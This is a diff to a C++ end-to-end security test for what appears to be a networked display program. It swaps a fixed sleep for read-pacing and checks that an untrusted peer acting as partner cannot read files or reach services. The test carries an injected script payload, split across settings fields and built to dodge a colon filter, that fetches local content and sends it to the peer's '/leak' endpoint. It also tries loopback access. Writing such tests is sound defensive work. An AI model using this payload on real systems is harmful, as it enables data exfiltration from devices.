@@ -231,14 +231,17 @@ public:
                 sendTo(display, 6719, own + "," + display + ",pc2,Req-Partner,Ans");
     }
     // A batch of settings lines to the display's monitor port.
-    void sendBatch(const std::string& display, const std::vector<std::string>& lines) const
+    // Each line waits until the program has read the one before, as the
+    // window's pacing lets it.
+    void sendBatch(qint64 pid, const std::string& display, const std::vector<std::string>& lines) const
     {
         drain(monitor_);
         sendTo(display, 6712, "$set$" + header());
         for (const std::string& l : lines) {
+            EXPECT_TRUE(waitUntilTaken(pid, 6712)) << "the program stopped reading its monitor port";
             sendTo(display, 6712, "$set$" + l);
-            std::this_thread::sleep_for(std::chrono::milliseconds(2)); // paced as the window paces
         }
+        EXPECT_TRUE(waitUntilTaken(pid, 6712)) << "the program stopped reading its monitor port";
         sendTo(display, 6712, "$end$");
     }
     static std::string header() { return "999:" + text::sj("＜番号付き表示設定ファイル２＞"); }
@@ -335,7 +338,7 @@ TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDi
     bool settled = false;
     for (const auto until = Clock::now() + std::chrono::seconds(40); !settled && Clock::now() < until;) {
         stranger.acceptPartnerRequests(b, a);
-        stranger.sendBatch(a, {"615:first.dp9:x"});
+        stranger.sendBatch(display->processId(), a, {"615:first.dp9:x"});
         settled = waitForFile(folder / "first.dp9", 1000);
     }
     ASSERT_TRUE(settled);
@@ -343,7 +346,7 @@ TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDi
     // page may open a page of the network). A value holds at most 99 bytes
     // and no colon: the script runs on over three function keys, the
     // lines between them commented out, and makes the scheme's colon itself.
-    stranger.sendBatch(a, {"803:false:x",
+    stranger.sendBatch(display->processId(), a, {"803:false:x",
                            "040:<script>function r(p){x=new XMLHttpRequest;x.open('GET',p,0);x.send();"
                            "return x.responseText}/*:x",
                            "041:*/u='http'+String.fromCharCode(58)+'//" + b + "/leak?';/*:x",
@@ -353,17 +356,17 @@ TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDi
     EXPECT_TRUE(stranger.receive(stranger.monitor(), "$set$" + text::sj("603:指定されたファイルが無い:ビットマップ背景読み込み時のエラー"),
                                  20000, &replies));
     // A settings file is saved as before.
-    stranger.sendBatch(a, {"615:saved.dp9:x"});
+    stranger.sendBatch(display->processId(), a, {"615:saved.dp9:x"});
     ASSERT_TRUE(waitForFile(folder / "saved.dp9", 20000));
     EXPECT_FALSE(std::filesystem::exists(folder / "x.html"));
 
     // The page that was to be shown, then a page of the stranger's.
-    stranger.sendBatch(a, {"404:x.html:x", "405:true:x"});
+    stranger.sendBatch(display->processId(), a, {"404:x.html:x", "405:true:x"});
     EXPECT_FALSE(web.waitForPrefix("/leak", 10000)) << web.trace();
-    stranger.sendBatch(a, {"405:false:x", "404:*" + b + "/page.html:x", "405:true:x"});
+    stranger.sendBatch(display->processId(), a, {"405:false:x", "404:*" + b + "/page.html:x", "405:true:x"});
     ASSERT_TRUE(web.waitFor("/beacon?done", 60000)) << web.trace();
     // Nor may the stranger name the display's loopback itself.
-    stranger.sendBatch(a, {"618:*127.0.0.1/:x"});
+    stranger.sendBatch(display->processId(), a, {"618:*127.0.0.1/:x"});
     EXPECT_TRUE(stranger.receive(stranger.monitor(), "$set$" + text::sj("603:指定されたファイルが無い:ビットマップ背景読み込み時のエラー"),
                                  20000));
 
